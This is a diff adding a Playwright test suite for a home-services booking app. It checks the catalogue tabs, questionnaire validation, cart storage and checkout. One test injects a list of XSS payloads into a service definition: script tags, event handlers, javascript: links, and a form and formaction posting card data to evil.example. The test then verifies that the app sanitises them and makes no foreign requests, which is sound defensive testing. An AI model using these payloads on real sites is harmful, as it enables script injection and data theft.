@@ -1,0 +1,298 @@
+import type { Page } from '@playwright/test'
+import { expect, seedStore, test } from './support/fixtures'
+import { appUrl, backendUrl, contentUrl, mapsUrl } from './support/ports'
+
+const signedIn = { login_status: 'success', user_id: 1001, mobile: '9876543210', fname: 'Asha', lname: 'Rao' }
+
+async function storedServiceCart(
+  page: Page,
+): Promise<{ sericecartid?: string; addedservices?: Record<string, unknown>[] }> {
+  return page.evaluate(() => JSON.parse(localStorage.getItem('servicecart') ?? '{}'))
+}
+
+/** Answers the seeded "Full Home Deep Cleaning" questionnaire (definition 101). */
+async function answerDeepCleaning(page: Page): Promise<void> {
+  const questions = page.getByTestId('service-question')
+  await questions.filter({ hasText: 'Size of your home' }).locator('select').selectOption('2 BHK')
+  await page.getByLabel('Semi-furnished').check()
+  await page.getByLabel('Oven cleaning').check()
+  await page.getByLabel('Balcony cleaning').check()
+  await page.getByLabel('Afternoon').check()
+  await questions.filter({ hasText: 'Preferred date' }).locator('input[type=date]').fill('2030-01-15')
+  await questions
+    .filter({ hasText: 'Anything our team should know' })
+    .locator('textarea')
+    .fill('Two dogs at home')
+}
+
+test.describe('the service catalogue', () => {
+  test('opens on the tab its route names, changes the banner with the tab, and leads to a service', async ({
+    page,
+  }) => {
+    await page.goto('/app/serviceslist/2')
+    await expect(page.locator('.app-header__title')).toHaveText('Services')
+    const tabs = page.getByRole('tab')
+    await expect(tabs).toHaveText([
+      'Cleaning Services',
+      'Appliance Repair',
+      'Professional And Legal Services',
+      'Painting & Carpentry',
+      'Pest Control',
+    ])
+    await expect(tabs.nth(2)).toHaveAttribute('aria-selected', 'true')
+    const banner = page.getByTestId('services-banner').locator('img').last()
+    await expect(banner).toHaveAttribute(
+      'src',
+      /\/live\/nestora\/assets\/test\/img\/banner\/services\/3\.jpg\?\d+$/,
+    )
+    await expect(page.getByRole('button', { name: /Rental Agreement Drafting/ })).toBeVisible()
+
+    await tabs.nth(4).click()
+    await expect(banner).toHaveAttribute('src', /services\/5\.jpg\?\d+$/)
+    await expect(page.locator('[role=tabpanel][aria-hidden=false] .services__row')).toHaveCount(0)
+
+    await tabs.nth(0).click()
+    await expect(banner).toHaveAttribute('src', /services\/1\.jpg\?\d+$/)
+    await page.getByRole('button', { name: /Sofa & Carpet Cleaning/ }).click()
+    await expect(page).toHaveURL(/\/app\/servicesdetail\/102$/)
+    await expect(page.locator('.app-header__title')).toHaveText('Sofa & Carpet Cleaning')
+  })
+
+  test('tells the customer when the catalogue cannot be fetched', async ({ page }) => {
+    await page.route('**/serviceconfig/servicescat.json*', (route) => route.abort('connectionfailed'))
+    await page.goto('/app/serviceslist/0')
+    await expect(page.getByText('Unable to fetch the products. Please try after some time.')).toBeVisible()
+    await expect(page.getByRole('tab')).toHaveCount(0)
+  })
+})
+
+test.describe('the service questionnaire', () => {
+  test('shows the cards of a service and its questions in definition order', async ({ page }) => {
+    // Definition 201 holds its questionnaire as a record with the keys "2", "1", "b", "a".
+    await page.goto('/app/servicesdetail/201')
+    await expect(page.locator('.app-header__title')).toHaveText('AC Service & Repair')
+    await expect(page.getByRole('heading', { name: 'Appliance Repair > AC Service & Repair' })).toBeVisible()
+    await expect(page.getByTestId('service-description')).toContainText('30-day warranty')
+    const timings = page.locator('section', { has: page.getByRole('heading', { name: 'Service Timings' }) })
+    await expect(timings).toContainText('09:00 AM to 09:00 PM')
+    await expect(timings).toContainText('Monday to Sunday')
+    const pricing = page.locator('section', { has: page.getByRole('heading', { name: 'Pricing Details' }) })
+    await expect(pricing.locator('.service__price')).toHaveText([
+      'Service ChargesRs 499',
+      'Visiting ChargesRs 199',
+      'Total ChargesRs 698',
+    ])
+    await expect(page.getByTestId('service-question').locator('.service__question-text')).toHaveText([
+      'What do you need?',
+      'Type of AC',
+      'Brand (optional)',
+      'Number of units',
+    ])
+  })
+
+  test('shows no pricing card for professional and legal services', async ({ page }) => {
+    await page.goto('/app/servicesdetail/301')
+    await expect(page.getByRole('heading', { name: /^Professional and Legal Services > / })).toBeVisible()
+    await expect(page.getByRole('heading', { name: 'Pricing Details' })).toHaveCount(0)
+  })
+
+  test('refuses a booking with required answers missing, then books the answers and counts them in the badge', async ({
+    page,
+  }) => {
+    await page.goto('/app/servicesdetail/101')
+    await expect(page.locator('.app-header__title')).toHaveText('Full Home Deep Cleaning')
+    await expect(page.getByTestId('cart-badge')).toHaveCount(0)
+
+    await page.getByRole('button', { name: 'Book a Service' }).click()
+    await expect(
+      page.getByText(
+        'Validation failed. Please choose the size of your home, whether it is furnished, a time slot and a date.',
+      ),
+    ).toBeVisible()
+    await expect(page).toHaveURL(/\/app\/servicesdetail\/101$/)
+    expect(await storedServiceCart(page)).toEqual({})
+
+    await answerDeepCleaning(page)
+    await page.getByLabel('Balcony cleaning').uncheck()
+    await page.getByRole('button', { name: 'Book a Service' }).click()
+    await expect(page).toHaveURL(/\/app\/cart$/)
+    await expect(page.getByTestId('cart-badge')).toHaveText('1')
+
+    const cart = await storedServiceCart(page)
+    expect(cart.sericecartid).toMatch(/^_\d+$/)
+    expect(cart.addedservices).toHaveLength(1)
+    expect(cart.addedservices?.[0]).toMatchObject({
+      customer_phone: '',
+      main_cat: 'Cleaning Services',
+      main_sub_cat: 'Full Home Deep Cleaning',
+      questions: {
+        main_cat: 'Cleaning Services',
+        bhk: '2 BHK',
+        furnished: 'Semi-furnished',
+        extras: { oven: 'Oven cleaning' },
+        when: 'Afternoon',
+        date: '2030-01-15',
+        notes: 'Two dogs at home',
+      },
+      paymentdetails: {
+        price: '2999',
+        paymentstatus: 'pending',
+        paymenttype: 'none',
+        paymenttransactionid: 'none',
+      },
+    })
+
+    // The kept questionnaire comes back with its answers; a second booking adds a second entry.
+    await page.goBack()
+    await expect(page.getByLabel('Afternoon')).toBeChecked()
+    await page.getByRole('button', { name: 'Book a Service' }).click()
+    await expect(page.getByTestId('cart-badge')).toHaveText('2')
+  })
+
+  test('a booked service runs through the service checkout to submission', async ({ page }) => {
+    await seedStore(page, { logindetails: signedIn })
+    await page.goto('/app/servicesdetail/101')
+    await answerDeepCleaning(page)
+    await page.getByRole('button', { name: 'Book a Service' }).click()
+    await expect(page.getByTestId('cart-badge')).toHaveText('1')
+
+    // No control starts a service checkout: the route states are entered as the cart's step leaves them.
+    await page.evaluate(() => localStorage.setItem('checkouttype', 'service'))
+    await page.goto('/app/addresses/selectaddress')
+    await expect(page.getByText('Select Address')).toBeVisible()
+    await page.getByText('Flat 302, Sai Residency', { exact: false }).first().click()
+    await expect(page).toHaveURL(/\/app\/cartpayment$/)
+    await expect(page.getByText('Payment for Rs 2999')).toBeVisible()
+    await page.getByRole('button', { name: 'Pay Cash on delivery' }).click()
+
+    const popup = page.getByRole('dialog').filter({ hasText: 'Service submitted successfully.' })
+    await expect(popup).toContainText('My Service Cart')
+    await popup.getByRole('button').click()
+    await expect(page).toHaveURL(/\/app\/myorders$/)
+    expect(await page.evaluate(() => localStorage.getItem('servicecart'))).toBeNull()
+    await expect(page.getByTestId('cart-badge')).toHaveCount(0)
+  })
+})
+
+test.describe('a hostile definition', () => {
+  const payloads = [
+    '<script>window.__pwned = "script"</script>',
+    '<img src="http://evil.example/pixel.png" onerror="window.__pwned = \'img\'">',
+    '<svg onload="window.__pwned = \'svg\'"><circle r="5"></circle></svg>',
+    '<iframe src="javascript:parent.__pwned = \'iframe\'"></iframe><iframe src="http://evil.example/frame"></iframe>',
+    '<a href="javascript:window.__pwned = \'link\'">Tap for a discount</a>',
+    '<form action="http://evil.example/steal" method="post"><input name="card" value="4111"><button>Send</button></form>',
+    '<input type="image" src="http://evil.example/button.png"><input type="submit" formaction="http://evil.example/steal" value="Go">',
+    '<input type="hidden" name="bhk" value="9 BHK">',
+    '<style>@import url("http://evil.example/style.css"); body { background: url("http://evil.example/bg.png") }</style>',
+    '<p style="background-image: url(http://evil.example/p.png)" onclick="window.__pwned = \'click\'">Styled text</p>',
+    '<details open ontoggle="window.__pwned = \'toggle\'">details</details>',
+    '<input autofocus onfocus="window.__pwned = \'focus\'" name="focus">',
+    '<object data="http://evil.example/x.swf"></object><embed src="http://evil.example/e.swf">',
+    '<link rel="stylesheet" href="http://evil.example/l.css"><meta http-equiv="refresh" content="0;url=http://evil.example/">',
+    '<base href="http://evil.example/"><video poster="http://evil.example/v.png"></video>',
+    '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned = \'mxss\'">',
+  ].join('')
+
+  test('renders without running anything or reaching a foreign address, and the questionnaire still works', async ({
+    page,
+    context,
+  }) => {
+    const foreign: string[] = []
+    const ours = [appUrl, backendUrl, contentUrl, mapsUrl].map((url) => new URL(url).host)
+    page.on('request', (request) => {
+      const url = new URL(request.url())
+      if ((url.protocol === 'http:' || url.protocol === 'https:') && !ours.includes(url.host))
+        foreign.push(request.url())
+    })
+    await context.route(/evil\.example/, async (route) => {
+      foreign.push(route.request().url())
+      await route.abort()
+    })
+    page.on('dialog', (dialog) => {
+      foreign.push(`dialog: ${dialog.message()}`)
+      void dialog.dismiss()
+    })
+    // The real definition from the local content host, with the payloads in every markup field.
+    await page.route('**/live/nestora/serviceconfig/101.json*', async (route) => {
+      const response = await route.fetch()
+      const definition = (await response.json()) as {
+        description: string
+        defination: Record<string, string>[]
+      }
+      definition.description += payloads
+      for (const entry of definition.defination) {
+        entry.question += payloads
+        entry.options += payloads
+      }
+      await route.fulfill({ response, json: definition })
+    })
+
+    await page.goto('/app/servicesdetail/101')
+    await expect(page.locator('.app-header__title')).toHaveText('Full Home Deep Cleaning')
+    await expect(page.getByTestId('service-question')).toHaveCount(6)
+    await expect(page.getByTestId('service-description')).toContainText('Kitchen degreasing')
+
+    const leftovers = await page.evaluate(() => {
+      const found: string[] = []
+      for (const root of document.querySelectorAll(
+        '[data-testid="service-question"], [data-testid="service-description"]',
+      )) {
+        for (const element of root.querySelectorAll('*')) {
+          const tag = element.tagName.toLowerCase()
+          if (
+            [
+              'script',
+              'iframe',
+              'img',
+              'svg',
+              'math',
+              'a',
+              'form',
+              'object',
+              'embed',
+              'style',
+              'link',
+              'meta',
+              'base',
+              'video',
+              'button',
+              'details',
+            ].includes(tag)
+          ) {
+            found.push(tag)
+          }
+          for (const attribute of element.getAttributeNames()) {
+            if (/^on|^(style|href|src|action|formaction|srcset|poster|data)$/.test(attribute))
+              found.push(`${tag}[${attribute}]`)
+          }
+          if (
+            tag === 'input' &&
+            !['text', 'number', 'tel', 'email', 'date', 'time', 'radio', 'checkbox'].includes(
+              (element as HTMLInputElement).type,
+            )
+          ) {
+            found.push(`input[type=${(element as HTMLInputElement).type}]`)
+          }
+        }
+      }
+      return found
+    })
+    expect(leftovers).toEqual([])
+
+    // The link's text is only text: tapping it goes nowhere.
+    await page.getByText('Tap for a discount').first().click()
+    await page.getByText('Styled text').first().click()
+    await expect(page).toHaveURL(/\/app\/servicesdetail\/101$/)
+
+    await answerDeepCleaning(page)
+    await page.getByRole('button', { name: 'Book a Service' }).click()
+    await expect(page).toHaveURL(/\/app\/cart$/)
+    await expect(page.getByTestId('cart-badge')).toHaveText('1')
+    const cart = await storedServiceCart(page)
+    expect(cart.addedservices?.[0]?.questions).toMatchObject({ bhk: '2 BHK', when: 'Afternoon' })
+
+    expect(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned)).toBeUndefined()
+    expect(foreign).toEqual([])
+  })
+})
